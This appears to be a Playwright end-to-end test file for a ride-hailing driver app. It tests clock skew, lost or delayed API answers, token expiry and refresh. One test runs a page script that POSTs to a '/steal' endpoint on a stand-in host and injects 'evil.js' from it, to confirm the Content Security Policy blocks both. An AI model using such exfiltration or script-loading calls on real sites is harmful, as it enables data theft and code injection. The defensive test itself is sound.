import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import {
  moveTo,
  showsText,
  signIn,
  seeText,
  useJourneyEnv,
  type AppOptions,
  DEMO,
} from './harness';

const HOUR_MS = 3_600_000;
/** Access tokens run out within a journey, so the journeys also cross refreshes. */
const ACCESS_TTL_S = 20;
/** The app gives up on a request after this long. */
const REQUEST_TIMEOUT_MS = 30_000;
/** Longer than the 10 s between background position posts. */
const POSTING_STEP_MS = 12_000;

interface DriverState {
  on_duty: boolean;
  current_order: { id: number; status: string } | null;
}

// The phone under faults: a wrong clock, tokens that run out or are revoked, answers lost
// after the server committed them, and a page that must not talk to strangers.
describe('the phone under faults', () => {
  const env = useJourneyEnv('faults', { settings: { accessTtlSeconds: ACCESS_TTL_S } });

  const driver = () => env.control.get<DriverState>(`/sandbox/drivers/${DEMO.id}`);
  const locations = async () =>
    (
      await env.control.get<{ locations: { received_at: number }[] }>(
        `/sandbox/drivers/${DEMO.id}/locations`,
      )
    ).locations;
  const offer = () =>
    env.control
      .post<{ order_id: number }>(`/sandbox/drivers/${DEMO.id}/offers`, { rider_name: 'Aisyah' })
      .then((r) => r.order_id);

  /** Signed in and on duty, with the channel subscribed. */
  async function onDuty(options: AppOptions = {}): Promise<Page> {
    const page = await env.newApp(options);
    await signIn(page, DEMO.email, DEMO.password);
    const toggle = page.locator('page-on-off-job .duty-toggle');
    await toggle.waitFor({ state: 'visible', timeout: 15_000 });
    await expect.poll(() => page.locator('ion-loading').count(), { timeout: 10_000 }).toBe(0);
    await env.listening(DEMO.id);
    await toggle.click();
    await expect.poll(async () => (await driver()).on_duty, { timeout: 10_000 }).toBe(true);
    await expect
      .poll(() => page.locator('page-on-off-job .ws-indicator').count(), { timeout: 10_000 })
      .toBe(0);
    return page;
  }

  it('a phone clock an hour slow still shows an offer and the rider cancellation', async () => {
    const page = await onDuty({ clockOffsetMs: -HOUR_MS });
    await offer();
    const accept = page.locator('page-accept-job .offer-accept');
    await accept.waitFor({ state: 'visible', timeout: 10_000 });
    // The countdown starts whole: the offer is judged by the server's clock, not the phone's.
    expect(Number(await page.locator('page-accept-job .offer-countdown').textContent())).toBe(15);
    await env.shot(page, 'slow-clock-offer');
    await accept.click();
    await page
      .locator('page-pickup .action-primary')
      .waitFor({ state: 'visible', timeout: 10_000 });
    const current = (await driver()).current_order;
    await env.control.post(`/sandbox/orders/${current?.id}/cancel`, { cancel_charges: '3' });
    await seeText(page, 'Sorry, the rider has cancelled the trip.');
    await env.shot(page, 'slow-clock-rider-cancel');
  });

  it('a lost accept (the sandbox accepts, the answer is dropped) ends on the trip screen', async () => {
    const page = await onDuty();
    // Set before the offer exists, so the fault is already waiting when accept is tapped.
    await env.control.post('/sandbox/faults', {
      route: 'PATCH /api/driver/:driver/order/:order/accept',
      mode: 'drop',
    });
    const id = await offer();
    const accept = page.locator('page-accept-job .offer-accept');
    await accept.waitFor({ state: 'visible', timeout: 10_000 });
    await accept.click();
    const action = page.locator('page-pickup .action-primary');
    await expect
      .poll(() => action.textContent(), { timeout: 10_000 })
      .toContain('ARRIVE PICK UP LOCATION');
    // Proves the accept was committed although its answer was lost; the trip screen alone could
    // come from the phone's own guess.
    expect((await driver()).current_order).toMatchObject({ id, status: 'driver_enroute' });
    expect(await page.getByText('We are having problem connecting').count()).toBe(0);
    await env.shot(page, 'lost-accept-trip');
  });

  it('a lost arrival (held past the time-out) shows the trip as the server has it', async () => {
    const page = await onDuty({ movableClock: true });
    await offer();
    await page.locator('page-accept-job .offer-accept').click({ timeout: 10_000 });
    const action = page.locator('page-pickup .action-primary');
    await expect.poll(() => action.textContent(), { timeout: 10_000 }).toContain('ARRIVE');
    await env.control.post('/sandbox/faults', {
      route: 'PATCH /api/driver/:driver/order/:order/arrive',
      mode: 'hold',
      hold_seconds: 40,
    });
    await action.click();
    // The sandbox has the arrival and holds its answer back.
    await expect
      .poll(async () => (await env.control.get<{ faults: unknown[] }>('/sandbox/faults')).faults)
      .toEqual([]);
    // After the 30 s time-out the phone asks where the trip stands, and follows it.
    await env.passTime(REQUEST_TIMEOUT_MS);
    await expect.poll(() => action.textContent(), { timeout: 15_000 }).toContain('PICK UP RIDER');
    expect((await driver()).current_order?.status).toBe('driver_arrive');
    await seeText(page, /You can cancel the trip in \d+ seconds\./);
  });

  it('after expire-tokens the phone is signed out and its posts stop', async () => {
    const page = await onDuty({ movableClock: true });
    await expect
      .poll(async () => (await locations()).length, { timeout: 15_000 })
      .toBeGreaterThan(0);
    await env.control.post(`/sandbox/drivers/${DEMO.id}/expire-tokens`);
    await moveTo(page, 1);
    // The next post is refused, and so is the refresh it leads to.
    await env.passTimeUntil(() =>
      showsText(page, 'Your login session has expired. Please login again.'),
    );
    await page.locator('page-onboarding').waitFor({ state: 'visible', timeout: 10_000 });
    const posted = (await locations()).length;
    for (let step = 2; step < 5; step++) {
      await moveTo(page, step);
      await env.passTime(POSTING_STEP_MS);
    }
    // What a post sent by the last step would need to arrive.
    await page.waitForTimeout(1000);
    expect((await locations()).length).toBe(posted);
  });

  it('a page script cannot load code or send anything to another host', async () => {
    const page = await env.newApp();
    await page.locator('page-onboarding').waitFor({ state: 'visible', timeout: 15_000 });
    const outcome = await page.evaluate(async () => {
      const sent = await fetch('http://127.0.0.2:9/steal', { method: 'POST', body: 'x' }).then(
        () => 'sent',
        () => 'blocked',
      );
      const loaded = await new Promise<string>((resolve) => {
        const script = document.createElement('script');
        script.src = 'http://127.0.0.2:9/evil.js';
        script.onload = () => resolve('loaded');
        script.onerror = () => resolve('blocked');
        document.head.append(script);
      });
      return { sent, loaded };
    });
    expect(outcome).toEqual({ sent: 'blocked', loaded: 'blocked' });
    // A refused connection would also read as "blocked" above, so the browser's own message is
    // needed to show that the policy was what stopped the request.
    expect(env.errors(page).join('\n')).toMatch(/Content Security Policy/);
  });

  it('a driver idle on duty past two access lifetimes keeps posting positions', async () => {
    const page = await onDuty({ movableClock: true });
    const start = env.nowMs() / 1000;
    for (let step = 1; env.nowMs() / 1000 - start < 2 * ACCESS_TTL_S + 10; step++) {
      await moveTo(page, step);
      await env.passTime(POSTING_STEP_MS);
    }
    // Posted with a token renewed after the first one ran out.
    await expect
      .poll(
        async () =>
          (await locations()).filter((l) => l.received_at > start + ACCESS_TTL_S + 5).length,
        { timeout: 15_000 },
      )
      .toBeGreaterThan(0);
    expect(await page.locator('page-on-off-job .duty-label').textContent()).toBe('On duty');
    expect(await page.locator('page-onboarding').count()).toBe(0);
    await env.shot(page, 'idle-on-duty');
  });
});
